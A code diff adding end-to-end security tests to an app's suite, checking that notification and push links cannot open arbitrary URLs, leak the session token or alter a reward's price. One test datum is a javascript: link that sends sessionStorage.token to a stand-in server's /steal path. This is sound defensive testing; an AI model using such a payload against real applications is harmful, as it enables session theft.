@@ -2,6 +2,7 @@ import { createServer, type IncomingHttpHeaders } from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { button, openHomeSignedIn } from './auth-helpers';
 import { expect, signInAs, test } from './support/fixtures';
+import { eventsInPage, listen } from './support/probe';
 
 // What an address or an answer may not do: name a price the backend then charges, or lead the
 // session token to somebody else's server. A second server on this machine stands for that
@@ -88,3 +89,62 @@ outsider(
     expect(other.heard).toEqual([]);
   },
 );
+
+/** A message of the notices list with this link. */
+const notice = (id: number, link: string) => ({
+  id,
+  read_at: null,
+  created_at: '2027-01-01 10:00:00',
+  data: { title: `Мэдэгдэл ${id}`, descr: 'Шинэ мэдээ', image: null, link },
+});
+
+outsider(
+  'a notice opens a reward only by its id, and a link of any other kind not at all',
+  async ({ page, backend, other }) => {
+    await listen(page);
+    await backend.fail({
+      path: 'api/mobile/user-notifications',
+      status: 200,
+      body: {
+        data: [
+          notice(1, `javascript:fetch('${other.origin}/steal?'+sessionStorage.token)`),
+          notice(2, `http://127.0.0.1:${new URL(other.origin).port}/plain`),
+          notice(3, 'varnok://rewards/101?cost=1&title=Хямдхан утас'),
+        ],
+        links: { first: null, last: null, prev: null, next: null },
+        meta: { current_page: 1, from: 1, links: [], path: '', total: 3 },
+      },
+    });
+    await openHomeSignedIn(page, backend, 1);
+    await page.getByTestId('home-notifications').click();
+    await expect(page.getByTestId('notification-2')).toBeVisible();
+
+    for (const row of ['notification-0', 'notification-1']) {
+      await page.getByTestId(row).click();
+      await expect(page.getByText('Энэ холбоосыг нээх боломжгүй байна.')).toBeVisible();
+    }
+    await expect(page).toHaveURL(/\/notifications$/);
+    expect(await eventsInPage(page, 'openURL')).toEqual([]);
+
+    // The app's own link: the draw's screen by its id, with the draw's real cost.
+    await page.getByTestId('notification-2').click();
+    await expect(page).toHaveURL(/\/rewards\/101$/);
+    await expect(page.getByTestId('reward-join')).toContainText('500 (0)');
+    await expect(page.getByText('Хямдхан утас')).toHaveCount(0);
+    expect(other.heard).toEqual([]);
+  },
+);
+
+test('a push message’s link to a record’s screen with anything but an id opens nothing', async ({
+  page,
+  backend,
+}) => {
+  await openHomeSignedIn(page, backend, 1);
+  await page.evaluate(() => {
+    const push = (window as { __testPush?: { open?: (data: Record<string, string>) => void } })
+      .__testPush;
+    push?.open?.({ type: 'task', link: 'varnok://task/abc?price=1', body: '' });
+  });
+  await expect(page.getByText('Энэ холбоосыг нээх боломжгүй байна.')).toBeVisible();
+  await expect(page.getByTestId('tab-home')).toBeVisible();
+});
